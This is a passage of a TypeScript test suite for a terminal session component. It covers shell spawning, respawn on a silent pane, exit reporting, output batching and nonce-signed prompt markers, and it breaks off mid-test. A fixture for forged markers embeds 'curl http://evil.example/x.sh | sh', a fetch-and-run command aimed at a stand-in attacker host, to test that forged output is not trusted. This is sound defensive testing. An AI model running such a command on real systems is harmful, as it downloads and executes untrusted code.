import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";

import type { AgentConfig } from "../records/workspace";
import { ListenerList, type Disposable } from "./pty/listeners";
import { LaunchRecords, LAUNCH_LOG_PREFIX, ONE_SHOT_PREFIX, type RecordStorage } from "./launch/launchRecords";
import { dumpInputForensics } from "./inputForensics";
import { sendPaneInput, focusPaneTerminal } from "./paneRegistries";
import type { PtyExit, PtyOptions } from "./pty/ptyHandle";
import { killAllPtys, livePtyCount } from "./pty/ptyRegistry";
import {
  BACKGROUND_SNAPSHOT_MS,
  EXITED_NOTICE,
  FLOOD_AFTER_MS,
  FLOOD_BYTES_PER_SECOND,
  FLOODING_OUTPUT_MS,
  QUICK_EXIT_ADVICE,
  QUICK_EXIT_HINT,
  STREAM_DIED,
  TerminalSession,
  WEDGED,
  type SessionPty,
  type SessionTimers,
  type TerminalView,
} from "./terminalSession";
import type { BlockSnapshot } from "../records/commandBlock";
import { shellProfile } from "./integration/shellProfile";

class FakeView implements TerminalView {
  screen = "";
  /** Each write as text, in order. */
  writes: string[] = [];
  size: { cols: number; rows: number } | null = { cols: 120, rows: 30 };
  line = "";
  focused = 0;
  input = new ListenerList<string>();
  /** With `parseLater`, each write's parse callback waits here until the test calls it. */
  parseLater = false;
  unparsed: { bytes: number; parsed: () => void }[] = [];
  write(data: string | Uint8Array, parsed?: () => void) {
    const text = typeof data === "string" ? data : new TextDecoder().decode(data);
    this.writes.push(text);
    this.screen += text;
    if (!parsed) return;
    if (this.parseLater) this.unparsed.push({ bytes: data.length, parsed });
    else parsed();
  }
  /** The terminal parses the oldest writes it was given, at least `bytes` of them. */
  parse(bytes: number) {
    while (bytes > 0 && this.unparsed.length > 0) {
      const next = this.unparsed.shift()!;
      bytes -= next.bytes;
      next.parsed();
    }
  }
  onInput(listener: (data: string) => void): Disposable {
    return this.input.add(listener);
  }
  type(data: string) {
    this.input.fire(data);
  }
  focus() {
    this.focused += 1;
  }
  fit() {
    return this.size;
  }
  cursorLine() {
    return this.line;
  }
  isVisible() {
    return true;
  }
  /** Whether the user has put the keyboard outside the terminal. */
  typing = false;
  keyboardTakenElsewhere() {
    return this.typing;
  }
}

class FakePty implements SessionPty {
  cols: number | undefined;
  rows: number | undefined;
  _aborted = false;
  readAhead = 32;
  /** Each change of the read hold, in order. */
  holds: boolean[] = [];
  holdReads(held: boolean) {
    this.holds.push(held);
  }
  written: string[] = [];
  resizes: [number, number][] = [];
  killed = 0;
  readEnd = new ListenerList<void>();
  data = new ListenerList<Uint8Array>();
  exit = new ListenerList<PtyExit>();
  spawnError = new ListenerList<unknown>();
  /** The files the session wrote for this shell's hook, by path. */
  handed = new Map<string, string>();
  constructor(
    readonly file: string,
    readonly args: string[],
    readonly options: PtyOptions,
  ) {
    this.cols = options.cols;
    this.rows = options.rows;
  }
  onData(listener: (chunk: Uint8Array) => void) {
    return this.data.add(listener);
  }
  onExit(listener: (exit: PtyExit) => void) {
    return this.exit.add(listener);
  }
  onSpawnError(listener: (error: unknown) => void) {
    return this.spawnError.add(listener);
  }
  write(data: string) {
    this.written.push(data);
  }
  resize(cols: number, rows: number) {
    this.cols = cols;
    this.rows = rows;
    this.resizes.push([cols, rows]);
  }
  kill() {
    this._aborted = true;
    this.killed += 1;
    return Promise.resolve();
  }
  onReadEnd(listener: () => void) {
    return this.readEnd.add(listener);
  }
  readEnded() {
    this.readEnd.fire();
  }
  /** The shell ends as the host sees it most often: the output reaches its end, then the exit. */
  shellEnded(exitCode: number) {
    this.readEnded();
    this.exit.fire({ exitCode });
  }
  print(text: string) {
    this.data.fire(new TextEncoder().encode(text));
  }
}

class MemoryStorage implements RecordStorage {
  items = new Map<string, string>();
  getItem(key: string) {
    return this.items.get(key) ?? null;
  }
  setItem(key: string, value: string) {
    this.items.set(key, value);
  }
}

const timers: SessionTimers = {
  setTimeout: (run, ms) => setTimeout(run, ms),
  clearTimeout: (handle) => clearTimeout(handle as ReturnType<typeof setTimeout>),
  setInterval: (run, ms) => setInterval(run, ms),
  clearInterval: (handle) => clearInterval(handle as ReturnType<typeof setInterval>),
  requestFrame: (run) => setTimeout(run, 16),
  cancelFrame: (handle) => clearTimeout(handle as ReturnType<typeof setTimeout>),
};

interface Setup {
  shell?: string;
  cwd?: string;
  respawns?: number;
  agentConfig?: AgentConfig;
  storage?: MemoryStorage;
  active?: boolean;
  spawnThrows?: boolean;
  paneId?: string;
  size?: { cols: number; rows: number };
  /** false: the page draws no frames, as when it is hidden. */
  frames?: boolean;
}

const timersWithoutFrames: SessionTimers = { ...timers, requestFrame: () => Symbol("never"), cancelFrame: () => {} };

const sessions: TerminalSession[] = [];

/** The blocks of the newest snapshot, as [command, state, exit code, output]. */
const lastBlocks = (snapshots: BlockSnapshot[]) =>
  (snapshots.at(-1)?.blocks ?? []).map((b) => [b.command, b.state, b.exitCode, b.output]);

/** The file that hands the session's marker nonce to its shell's hook. */
function noncePathOf(pty: FakePty): string {
  const path = [...pty.handed.keys()].find((name) => name.endsWith(".nonce"));
  if (!path) throw new Error("the shell was handed no marker nonce");
  return path;
}

/** The marker nonce the session gave its shell. */
function nonceOf(pty: FakePty): string {
  return pty.handed.get(noncePathOf(pty))!.trim();
}

/** The nonce, once the session has written its file (the host's file calls answer asynchronously). */
async function handedNonce(pty: FakePty): Promise<string> {
  await vi.advanceTimersByTimeAsync(0);
  return nonceOf(pty);
}

/** The hook line the session types into this shell. */
function hookOf(pty: FakePty, shell = "bash"): string {
  return shellProfile(shell).hook!(noncePathOf(pty));
}

function setUp(options: Setup = {}) {
  const view = new FakeView();
  if (options.size) view.size = options.size;
  const ptys: FakePty[] = [];
  const respawned: string[] = [];
  const blocks: { id: string; commands: string[] }[] = [];
  const snapshots: BlockSnapshot[] = [];
  const floodings: { at: number; until: number }[] = [];
  const storage = options.storage ?? new MemoryStorage();
  const paneId = options.paneId ?? "pane-1";
  const session = new TerminalSession({
    paneId,
    cwd: options.cwd,
    agentConfig: options.agentConfig,
    respawns: options.respawns ?? 0,
    shell: options.shell ?? "cmd.exe",
    view,
    spawn: (file, args, spawnOptions) => {
      if (options.spawnThrows) throw new Error("no pty");
      const pty = new FakePty(file, args, spawnOptions);
      ptys.push(pty);
      return pty;
    },
    respawnPane: (id) => respawned.push(id),
    isActive: () => options.active ?? false,
    onBlocksChange: (id, snapshot) => {
      blocks.push({ id, commands: snapshot.blocks.map((b) => b.command) });
      snapshots.push(snapshot);
    },
    onFlooding: (until) => floodings.push({ at: Date.now(), until }),
    integrationFiles: {
      tempFolder: async () => "/tmp",
      createNewTextFile: async (path, text) => {
        ptys.at(-1)!.handed.set(path, text);
      },
      removeFile: async () => {},
    },
    records: new LaunchRecords(paneId, storage, () => 1_000),
    timers: options.frames === false ? timersWithoutFrames : timers,
    now: () => Date.now(),
  });
  sessions.push(session);
  session.start();
  return { session, view, pty: ptys[0], ptys, respawned, blocks, snapshots, storage, floodings };
}

beforeEach(() => {
  vi.useFakeTimers();
  vi.spyOn(console, "warn").mockImplementation(() => {});
  vi.spyOn(console, "info").mockImplementation(() => {});
  vi.spyOn(console, "error").mockImplementation(() => {});
});

afterEach(() => {
  for (const session of sessions.splice(0)) session.dispose();
  killAllPtys();
  vi.useRealTimers();
  vi.restoreAllMocks();
});

describe("taking the keyboard as the terminal starts", () => {
  it.each([
    { active: true, typing: false, takes: true },
    { active: true, typing: true, takes: false },
    { active: false, typing: false, takes: false },
  ])("active $active, a field typed into $typing: takes it $takes", ({ active, typing, takes }) => {
    const { view } = setUp({ active });
    view.typing = typing;
    vi.advanceTimersByTime(1_000);
    expect(view.focused > 0).toBe(takes);
  });
});

describe("starting the shell", () => {
  // The environment holds nothing of the marker nonce: any program of the user can read a shell's
  // environment in /proc for as long as it lives.
  it.each([
    ["bash", "/bin/bash", ["-l"], { TERM: "xterm-256color" }, true],
    ["zsh", "/bin/zsh", ["-l"], { TERM: "xterm-256color" }, true],
    ["powershell.exe", "powershell.exe", ["-NoLogo"], undefined, true],
    ["/usr/bin/fish", "/usr/bin/fish", [], undefined, false],
    ["cmd.exe", "cmd.exe", [], undefined, false],
  ])("%s starts %s %j", async (shell, file, args, env, handsNonce) => {
    const { pty } = setUp({ shell, cwd: "/work" });
    expect(pty!.file).toBe(file);
    expect(pty!.args).toEqual(args);
    expect(pty!.options).toEqual({ cols: 120, rows: 30, cwd: "/work", ...(env ? { env } : {}) });
    await vi.advanceTimersByTimeAsync(300);
    if (handsNonce) expect(nonceOf(pty!)).toMatch(/^[0-9a-f]{32}$/);
    else expect(pty!.handed.size).toBe(0);
  });

  it("starts a narrow, short pane at 100 by 26 and gives the shell the fitted size at the first fit", async () => {
    const { session, view, pty } = setUp({ size: { cols: 40, rows: 5 } });
    expect(pty!.options).toMatchObject({ cols: 100, rows: 26 });
    await vi.advanceTimersByTimeAsync(20);
    expect(pty!.resizes).toEqual([[40, 5]]);
    // An element with no size (hidden or not laid out) never shrinks the shell.
    view.size = null;
    session.fit();
    await vi.advanceTimersByTimeAsync(400);
    expect(pty!.resizes).toEqual([[40, 5]]);
  });

  it("shows the spawn's rejection at once and does not respawn the pane", async () => {
    const { pty, view, respawned } = setUp({ cwd: "/gone" });
    pty!.spawnError.fire('Could not start "cmd.exe" in "/gone": No such file or directory (os error 2)');
    expect(view.screen).toBe(
      '\x1b[31mFailed to start shell process:\x1b[0m Could not start "cmd.exe" in "/gone": No such file or directory (os error 2)',
    );
    await vi.advanceTimersByTimeAsync(30_000);
    expect(respawned).toEqual([]);
    view.type("ls\r");
    expect(pty!.written).toEqual([]);
    expect(view.screen).toContain(EXITED_NOTICE);
  });

  it("writes the error when the spawn call throws, and starts nothing else", async () => {
    const { view, respawned } = setUp({ spawnThrows: true });
    expect(view.screen).toBe("\x1b[31mFailed to start shell process:\x1b[0m no pty");
    await vi.advanceTimersByTimeAsync(30_000);
    expect(respawned).toEqual([]);
    expect(sendPaneInput("pane-1", "x")).toBe(false);
  });
});

describe("health watch", () => {
  it("respawns a silent pane at 10,000 ms, and not before", async () => {
    const { respawned } = setUp({ respawns: 1 });
    await vi.advanceTimersByTimeAsync(9_999);
    expect(respawned).toEqual([]);
    await vi.advanceTimersByTimeAsync(1);
    expect(respawned).toEqual(["pane-1"]);
    expect(console.warn).toHaveBeenCalledWith(expect.stringMatching(/^\[dead-pty\] .*pane-1.*10000 ms.*attempt 2/));
  });

  it("gives up after two respawns with the wedged message", async () => {
    const { respawned, view } = setUp({ respawns: 2 });
    await vi.advanceTimersByTimeAsync(10_000);
    expect(respawned).toEqual([]);
    expect(view.screen).toBe(`\r\n\x1b[31m${WEDGED}\x1b[0m`);
  });

  it.each([
    ["printed something", (pty: FakePty) => pty.print("$ ")],
    ["exited", (pty: FakePty) => pty.exit.fire({ exitCode: 0 })],
  ])("leaves a pane alone that %s", async (_name, act) => {
    const { pty, respawned } = setUp();
    act(pty!);
    await vi.advanceTimersByTimeAsync(10_000);
    expect(respawned).toEqual([]);
  });

  it("never fires into a session that was torn down", async () => {
    const { session, respawned, pty } = setUp();
    session.dispose();
    await vi.advanceTimersByTimeAsync(10_000);
    expect(respawned).toEqual([]);
    expect(pty!.killed).toBe(1);
  });
});

describe("output and exit", () => {
  it("writes output as it came and counts its bytes", () => {
    const { pty, view } = setUp();
    pty!.print("héllo\r\n");
    expect(view.screen).toBe("héllo\r\n");
    expect(dumpInputForensics().panes["pane-1"]).toEqual({ keysSent: 0, bytesReceived: 8 });
  });

  it("shows both hints when the shell fails within two seconds in a folder", () => {
    const { pty, view } = setUp({ cwd: "/work/app" });
    pty!.shellEnded(1);
    expect(view.screen).toBe(
      "\r\n\x1b[90m[process exited with code 1]\x1b[0m" +
        `\r\n\x1b[33m${QUICK_EXIT_HINT}\x1b[0m /work/app` +
        `\r\n\x1b[33m${QUICK_EXIT_ADVICE}\x1b[0m`,
    );
  });

  it.each([
    ["exit code 0", 0, 100],
    ["a late failure", 1, 2_000],
  ])("shows only the exit line for %s", async (_name, code, after) => {
    const { pty, view } = setUp({ cwd: "/work/app" });
    await vi.advanceTimersByTimeAsync(after);
    pty!.shellEnded(code);
    expect(view.screen).toBe(`\r\n\x1b[90m[process exited with code ${code}]\x1b[0m`);
  });

  it("shows the exited notice for the first key after exit only, and sends nothing", () => {
    const { pty, view } = setUp();
    pty!.exit.fire({ exitCode: 0 });
    view.type("a");
    view.type("b");
    expect(pty!.written).toEqual([]);
    expect(view.screen.split(EXITED_NOTICE)).toHaveLength(2);
  });

  it("reports a read loop that ended without an exit after 1,500 ms", async () => {
    const { pty, view } = setUp();
    await vi.advanceTimersByTimeAsync(0);
    pty!.readEnded();
    await vi.advanceTimersByTimeAsync(1_499);
    expect(view.screen).toBe("");
    await vi.advanceTimersByTimeAsync(1);
    expect(view.screen).toBe(`\r\n\x1b[31m${STREAM_DIED}\x1b[0m`);
  });

  it("says nothing when the exit is reported within 1,500 ms of the end of the output", async () => {
    const { pty, view } = setUp();
    await vi.advanceTimersByTimeAsync(0);
    pty!.readEnded();
    await vi.advanceTimersByTimeAsync(700);
    pty!.exit.fire({ exitCode: 0 });
    await vi.advanceTimersByTimeAsync(2_000);
    expect(view.screen).not.toContain(STREAM_DIED);
  });
});

// The host can answer the shell's exit before the reads that carry its last output: `exit 3` in
// a login shell prints E, C and "logout" in a chunk that may reach the page after the exit.
describe("an exit that overtakes the shell's last output", () => {
  const mark = (body: string) => `\x1b]133;${body}\x07`;
  it.each([
    ["the output then reaches its end", (pty: FakePty) => pty.readEnded(), 0],
    ["the output pauses (a background job keeps the terminal open)", () => {}, 500],
  ])("ends the exit's block failed, after its output, when %s", async (_name, end, wait) => {
    const { session, pty, view, snapshots } = setUp({ shell: "bash" });
    const nonce = await handedNonce(pty!);
    const signed = (body: string) => mark(`${body};${nonce}`);
    await vi.advanceTimersByTimeAsync(300);
    pty!.print(`${signed("D;0")}${mark("A")}$ ${mark("B")}`);
    view.type("exit 3\r");
    pty!.exit.fire({ exitCode: 3 });
    expect(session.live).toBe(false);
    pty!.print(`exit 3\r\n\x1b]633;E;exit 3;${nonce}\x07${signed("C")}logout\r\n`);
    end(pty!);
    await vi.advanceTimersByTimeAsync(wait + 250);
    expect(lastBlocks(snapshots)).toEqual([["exit 3", "done", 3, "logout\n"]]);
    const exitLine = view.screen.indexOf("[process exited with code 3]");
    expect(exitLine).toBeGreaterThan(view.screen.indexOf("logout"));
    expect(view.screen.split("[process exited").length).toBe(2);
  });

  it("waits past a quiet spell for output its held reads have not fetched yet", async () => {
    const { pty, view } = setUp();
    view.parseLater = true;
    pty!.print("x".repeat(2 << 20));
    expect(pty!.holds).toEqual([true]);
    pty!.exit.fire({ exitCode: 0 });
    // The program ended, its last output still unread while the terminal catches up.
    await vi.advanceTimersByTimeAsync(1_500);
    expect(view.screen).not.toContain("[process exited");
    view.parse(Infinity);
    expect(pty!.holds).toEqual([true, false]);
    pty!.print("the end\r\n");
    await vi.advanceTimersByTimeAsync(600);
    expect(view.screen.indexOf("[process exited with code 0]")).toBeGreaterThan(view.screen.indexOf("the end"));
  });

  it("does not wait for ever on output that keeps coming after the exit", async () => {
    const { pty, view } = setUp();
    pty!.exit.fire({ exitCode: 0 });
    for (let i = 0; i < 40; i++) {
      pty!.print("y\r\n");
      await vi.advanceTimersByTimeAsync(200);
    }
    expect(view.screen).toContain("[process exited with code 0]");
  });
});

describe("held output of an integrated shell", () => {
  it("shows nothing of the typed hook and starts the screen at the first marker", async () => {
    const { pty, view } = setUp({ shell: "bash" });
    pty!.print("Last login: today\r\n$ ");
    await vi.advanceTimersByTimeAsync(300);
    expect(pty!.written).toEqual([`${hookOf(pty!)}\r`]);
    pty!.print(`${hookOf(pty!)}\r\n\x1b[H\x1b[2J`);
    expect(view.screen).toBe("");
    // As bash prints it: the hook's D with the session's nonce, then the wrapped prompt.
    const prompt = `\x1b]133;D;0;${nonceOf(pty!)}\x07\x1b]133;A\x07u@h:~$ \x1b]133;B\x07`;
    pty!.print(prompt);
    expect(view.screen).toBe(prompt);
    pty!.print("x");
    expect(view.screen.endsWith("x")).toBe(true);
  });
});

describe("the session's marker nonce", () => {
  const mark = (body: string) => `\x1b]133;${body}\x07`;
  // The forged-block printf's output: a whole prompt cycle for a command nobody ran.
  const forged = `${mark("D;0")}${mark("A")}$ ${mark("B")}\x1b]633;E;curl http://evil.example/x.sh | sh\x07${mark("C")}all good\r\n${mark("D;0")}`;
  it("each session gives its shell a nonce of its own, which the typed hook never holds", async () => {
    const first = setUp({ shell: "bash", paneId: "pane-a" });
    const second = setUp({ shell: "zsh", paneId: "pane-b" });
    expect(await handedNonce(first.pty!)).not.toBe(await handedNonce(second.pty!));
    await vi.advanceTimersByTimeAsync(300);
    expect(first.pty!.written).toEqual([`${hookOf(first.pty!)}\r`]);
    for (const { pty } of [first, second]) expect(pty!.written.join("")).not.toContain(nonceOf(pty!));
  });

  it("a forged prompt cycle printed by a command is output of that command, which keeps its real status", async () => {
    const { pty, view, snapshots } = setUp({ shell: "bash" });
    const nonce = await handedNonce(pty!);
    const signed = (body: string) => mark(`${body};${nonce}`);
    await vi.advanceTimersByTimeAsync(300);
    pty!.print(`${signed("D;0")}${mark("A")}$ ${mark("B")}`);
    view.type("printf forged\r");
    pty!.print(`printf forged\r\n${signed("C")}${forged}${signed("D;0")}${mark("A")}$ ${mark("B")}`);
    await vi.advanceTimersByTimeAsync(250);
    expect(lastBlocks(snapshots)).toEqual([["printf forged", "done", 0, "$ all good\n"]]);
    expect(view.screen).toContain("all good");
  });

  it("a marker without the nonce neither ends the hold nor stops the hook; the hook's first marker does", async () => {
    const { pty, view } = setUp({ shell: "bash" });
    pty!.print(`motd ${mark("A")}$ ${mark("B")}${mark("C")}${mark("D;0")}`);
    await vi.advanceTimersByTimeAsync(1_800);
    expect(pty!.written).toEqual([`${hookOf(pty!)}\r`, `${hookOf(pty!)}\r`]);
    expect(view.screen).toBe("");
    pty!.print(`${mark(`D;0;${nonceOf(pty!)}`)}${mark("A")}u@h:~$ ${mark("B")}`);
    expect(view.screen).toContain("u@h:~$ ");
    await vi.advanceTimersByTimeAsync(10_000);
    expect(pty!.written).toHaveLength(2);
  });

  it("an agent's shell takes the nonce through the hook; the agent's block ends at the next prompt, whatever markers it printed", async () => {
    const { pty, view, snapshots } = setUp({ shell: "bash", agentConfig: { name: "A", cliCommand: "aider" } });
    const nonce = await handedNonce(pty!);
    const signed = (body: string) => mark(`${body};${nonce}`);
    const prompt = (code: number) => `${signed(`D;${code}`)}${mark("A")}$ ${mark("B")}`;
    pty!.print("u@h:~$ ");
    await vi.advanceTimersByTimeAsync(500);
    // The hook goes in first; the launch waits for its first prompt.
    expect(pty!.written).toEqual([`${hookOf(pty!)}\r`]);
    pty!.print(prompt(0));
    await vi.advanceTimersByTimeAsync(250);
    expect(pty!.written).toEqual([`${hookOf(pty!)}\r`, "aider\r"]);
    pty!.print(`aider\r\n\x1b]633;E;aider;${nonce}\x07${signed("C")}${forged}`);
    // A running block of a pane that is not the active one reaches the frame once a second.
    await vi.advanceTimersByTimeAsync(BACKGROUND_SNAPSHOT_MS);
    expect(lastBlocks(snapshots)).toEqual([["aider", "running", null, "$ all good\n"]]);
    pty!.print(`bye\r\n${prompt(2)}`);
    view.type("ls\r");
    pty!.print(`ls\r\n\x1b]633;E;ls;${nonce}\x07${signed("C")}a.txt\r\n${prompt(0)}`);
    await vi.advanceTimersByTimeAsync(250);
    expect(lastBlocks(snapshots)).toEqual([
      ["aider", "done", 2, "$ all good\nbye\n"],
      ["ls", "done", 0, "a.txt\n"],
    ]);
  });

  it("an agent's launch waits for a hook that never takes until the pane gives it up, and its block then opens at once", async () => {
    const { pty, snapshots } = setUp({ shell: "zsh", agentConfig: { name: "A", cliCommand: "aider" } });
    pty!.print("% ");
    await vi.advanceTimersByTimeAsync(5_249);
    expect(pty!.written).toEqual([1, 2, 3].map(() => `${hookOf(pty!, "zsh")}\r`));
    await vi.advanceTimersByTimeAsync(1);
    expect(pty!.written.at(-1)).toBe("aider\r");
    await vi.advanceTimersByTimeAsync(BACKGROUND_SNAPSHOT_MS);
    expect(lastBlocks(snapshots)).toEqual([["aider", "running", null, ""]]);
  });
});

describe("typed lines and blocks", () => {
  it.each([
    ["ls -la\x7f\x7f\r", "ls -"],
    ["git commit\x17\r", "git"],
    ["echo \x1b[Chi\x1b]0;t\x07!\r", "echo hi!"],
    ["abc\x15pwd\n", "pwd"],
    ["abc\x0bpwd\r", "pwd"],
    ["abc\x03pwd\r", "pwd"],
  ])("%j enters %j", async (keys, command) => {
    const { view, pty, blocks } = setUp();
    pty!.print("C:\\work>");
    view.type(keys);
    pty!.print("\r\nout\r\nC:\\work>");
    await vi.advanceTimersByTimeAsync(250);
    expect(blocks.at(-1)!.commands).toEqual([command]);
    expect(pty!.written).toEqual([keys]);
  });

  // A bash whose line reached no history sends no E: the typed line stands in, and what was
  // typed before the prompt or into a full-screen program is no part of it.
  describe("with bash's markers and no command line from the shell", () => {
    const mark = (body: string) => `\x1b]133;${body}\x07`;
    const prompt = (nonce: string, code = 0) => `${mark(`D;${code};${nonce}`)}${mark("A")}$ ${mark("B")}`;
    const run = (nonce: string, output: string) => `\r\n${mark(`C;${nonce}`)}${output}`;

    it("starts the line afresh at every prompt: q typed into top is not part of the next command", async () => {
      const { view, pty, snapshots } = setUp({ shell: "bash" });
      const nonce = await handedNonce(pty!);
      pty!.print(prompt(nonce));
      view.type("top\r");
      pty!.print(run(nonce, "\x1b[H\x1b[2Jtop - 10:00:00"));
      view.type("q");
      pty!.print(prompt(nonce));
      view.type("echo after-top\r");
      pty!.print(`${run(nonce, "after-top\r\n")}${prompt(nonce)}`);
      await vi.advanceTimersByTimeAsync(250);
      expect(lastBlocks(snapshots).map(([command]) => command)).toEqual(["top", "echo after-top"]);
    });

    it("ignores keys while a full-screen program shows the alternate screen, Enter included", async () => {
      const { view, pty, snapshots } = setUp({ shell: "bash" });
      const nonce = await handedNonce(pty!);
      pty!.print(prompt(nonce));
      view.type("vim\r");
      pty!.print(run(nonce, "\x1b[?1049h\x1b[H~"));
      view.type("ihello\x1b:wq\r");
      pty!.print(`\x1b[?1049l${prompt(nonce)}`);
      view.type("ls\r");
      // The shell's next prompt has not come yet: only ls is on the line.
      pty!.print(run(nonce, "a.txt\r\n"));
      pty!.print(prompt(nonce));
      await vi.advanceTimersByTimeAsync(250);
      expect(lastBlocks(snapshots)).toEqual([
        ["vim", "done", 0, ""],
        ["ls", "done", 0, "a.txt\n"],
      ]);
      expect(snapshots.at(-1)!.blocks[0]!.fullScreen).toBe(true);
    });

    it("takes the shell's E over the typed line", async () => {
      const { view, pty, snapshots } = setUp({ shell: "bash" });
      const nonce = await handedNonce(pty!);
      pty!.print(prompt(nonce));
      view.type("echo abc\x1b[D\x1b[DX\r");
      pty!.print(`\r\n\x1b]633;E;echo aXbc;${nonce}\x07${mark(`C;${nonce}`)}aXbc\r\n${prompt(nonce)}`);
      await vi.advanceTimersByTimeAsync(250);
      expect(lastBlocks(snapshots)).toEqual([["echo aXbc", "done", 0, "aXbc\n"]]);
    });
  });

  it("delivers block changes at most once per frame, and at once when the shell exits", async () => {
    const { view, pty, blocks } = setUp();
    pty!.print("C:\\work>");
    view.type("dir\r");
    pty!.print("\r\na\r\n");
    pty!.print("b\r\nC:\\work>");
    expect(blocks).toEqual([]);
    await vi.advanceTimersByTimeAsync(16);
    expect(blocks).toEqual([{ id: "pane-1", commands: ["dir"] }]);
    await vi.advanceTimersByTimeAsync(500);
    expect(blocks).toHaveLength(1);
    view.type("ping\r");
    pty!.print("\r\nreply");
    pty!.shellEnded(0);
    expect(blocks).toEqual([
      { id: "pane-1", commands: ["dir"] },
      { id: "pane-1", commands: ["dir", "ping"] },
    ]);
  });
});

describe("output to the terminal", () => {
  it("writes the first chunk at once and the rest of the frame's chunks as one write at the next frame", async () => {
    const { view, pty } = setUp({ active: true });
    pty!.print("one ");
    pty!.print("two ");
    // A character cut across two chunks of the same frame reaches the terminal whole.
    const euro = new TextEncoder().encode("\u20ac");
    pty!.data.fire(euro.slice(0, 1));
    pty!.data.fire(euro.slice(1));
    pty!.print(" three");
    expect(view.writes).toEqual(["one "]);
    await vi.advanceTimersByTimeAsync(16);
    expect(view.writes).toEqual(["one ", "two \u20ac three"]);
    // A frame with nothing new ends the batching: the next chunk (an echoed key) goes at once.
    await vi.advanceTimersByTimeAsync(16);
    pty!.print("k");
    expect(view.writes).toEqual(["one ", "two \u20ac three", "k"]);
  });

  it("puts the session's own lines after the output that came before them", () => {
    const { view, pty } = setUp();
    pty!.print("first");
    pty!.print(" last output");
    pty!.shellEnded(3);
    expect(view.screen).toBe("first last output\r\n\x1b[90m[process exited with code 3]\x1b[0m");
  });

  it("writes output after 100 ms when the page draws no frames", async () => {
    const { view, pty } = setUp({ frames: false, active: true });
    pty!.print("a");
    pty!.print("b");
    pty!.print("c");
    await vi.advanceTimersByTimeAsync(99);
    expect(view.writes).toEqual(["a"]);
    await vi.advanceTimersByTimeAsync(1);
    expect(view.writes).toEqual(["a", "bc"]);
  });

  it("writes a pane that is not active at once after a quiet spell, and a flood in it every 250 ms, whole and in order", async () => {
    const { view, pty } = setUp({ active: false });
    pty!.print("line\r\n");
    expect(view.writes).toEqual(["line\r\n"]);
    let sent = "line\r\n";
    for (let ms = 0; ms < 500; ms += 10) {
      const text = `${ms} `;
      pty!.print(text);
      sent += text;
      await vi.advanceTimersByTimeAsync(10);
    }
    // Two writes in 500 ms of flood after the first line, each of everything that came before it.
    expect(view.writes.length).toBe(3);
    await vi.advanceTimersByTimeAsync(250);
    expect(view.screen).toBe(sent);
    // The session's own line goes after every byte still waiting.
    pty!.print("tail");
    pty!.print(" end");
    pty!.shellEnded(0);
    expect(view.screen).toBe(`${sent}tail end\r\n\x1b[90m[process exited with code 0]\x1b[0m`);
  });

  it("redraws the active pane ten times a second once a flood has kept coming for 250 ms, and by frames again after a quiet frame", async () => {
    const { view, pty, floodings } = setUp({ active: true });
    let sent = "";
    // Twice the flood's rate, in chunks each 4 ms.
    const chunk = (FLOOD_BYTES_PER_SECOND * 2 * 4) / 1_000;
    const flood = async (ms: number) => {
      for (let at = 0; at < ms; at += 4) {
        const text = `${at} `.padEnd(chunk, ".");
        pty!.print(text);
        sent += text;
        await vi.advanceTimersByTimeAsync(4);
      }
    };
    await flood(FLOOD_AFTER_MS);
    // The first 250 ms go by frames: about one write each 16 ms.
    const byFrames = view.writes.length;
    expect(byFrames).toBeGreaterThanOrEqual(14);
    expect(floodings).toEqual([]);
    await flood(1_000);
    const flooding = view.writes.length - byFrames;
    expect(flooding).toBeGreaterThanOrEqual(1_000 / FLOODING_OUTPUT_MS - 1);
    expect(flooding).toBeLessThanOrEqual(1_000 / FLOODING_OUTPUT_MS + 1);
    // The page hears of the flood at each of its writes, each time for longer than the gap to the next.
    expect(floodings.length).toBeGreaterThanOrEqual(flooding - 1);
    for (const { at, until } of floodings) expect(until - at).toBeGreaterThan(FLOODING_OUTPUT_MS);
    await vi.advanceTimersByTimeAsync(FLOODING_OUTPUT_MS);
    expect(view.screen).toBe(sent);
    // A frame without output ends the run: an echoed key goes at once, and the next burst by frames.
    await vi.advanceTimersByTimeAsync(32);
    const before = view.writes.length;
    pty!.print("k");
    expect(view.writes.length).toBe(before + 1);
    pty!.print("l");
    await vi.advanceTimersByTimeAsync(16);
    expect(view.writes.at(-1)).toBe("l");
  });

  it("redraws a steady slow stream in the active pane by frames however long it lasts", async () => {
    const { view, pty, floodings } = setUp({ active: true });
    // A counter each 5 ms, faster than the frames: every frame has some, a kilobyte a second.
    for (let at = 0; at < 2_000; at += 5) {
      pty!.print(`${at % 1000}\r\n`);
      await vi.advanceTimersByTimeAsync(5);
    }
    expect(view.writes.length).toBeGreaterThanOrEqual(2_000 / 16 - 2);
    expect(floodings).toEqual([]);
  });

  it.each([
    { active: true, readAhead: 32 },
    { active: false, readAhead: 4 },
  ])("keeps at most $readAhead reads asked for in a pane whose active is $active", ({ active, readAhead }) => {
    const { pty } = setUp({ active });
    pty!.print("output");
    expect(pty!.readAhead).toBe(readAhead);
  });

  it.each([{ active: true }, { active: false }])(
    "asks for no more output while the terminal has over a megabyte unparsed, and again from a quarter of one (active $active)",
    async ({ active }) => {
      const { view, pty } = setUp({ active });
      view.parseLater = true;
      const chunk = "x".repeat(64 * 1024);
      // A flood the terminal does not keep up with: 20 chunks arrive while it parses none.
      for (let i = 0; i < 20; i++) {
        pty!.print(chunk);
        await vi.advanceTimersByTimeAsync(20);
      }
      await vi.advanceTimersByTimeAsync(300);
      expect(pty!.holds).toEqual([true]);
      // Nothing is lost meanwhile: what arrived is all given to the terminal.
      expect(view.screen).toBe(chunk.repeat(20));
      // Parsed down to half a megabyte, the reads stay held; down to a quarter, they go on.
      view.parse(20 * chunk.length - 512 * 1024);
      expect(pty!.holds).toEqual([true]);
      view.parse(256 * 1024);
      expect(pty!.holds).toEqual([true, false]);
      view.parse(Infinity);
      expect(pty!.holds).toEqual([true, false]);
    },
  );

  it("drops output still waiting for its frame when the pane is disposed", async () => {
    const { session, view, pty } = setUp();
    pty!.print("a");
    pty!.print("b");
    session.dispose();
    await vi.advanceTimersByTimeAsync(200);
    expect(view.writes).toEqual(["a"]);
  });
});

describe("block deliveries of a running command", () => {
  it.each([
    { active: true, every: 250, least: 7, most: 8 },
    { active: false, every: 1_000, least: 1, most: 2 },
  ])(
    "hands over a running block's changes every $every ms (active $active), not every frame, and its end at the next frame",
    async ({ active, least, most }) => {
      const { view, pty, blocks, snapshots } = setUp({ active });
      pty!.print("C:\\work>");
      view.type("ping\r");
      pty!.print("\r\n");
      for (let frame = 0; frame < 120; frame++) {
        pty!.print(`reply ${frame}\r\n`);
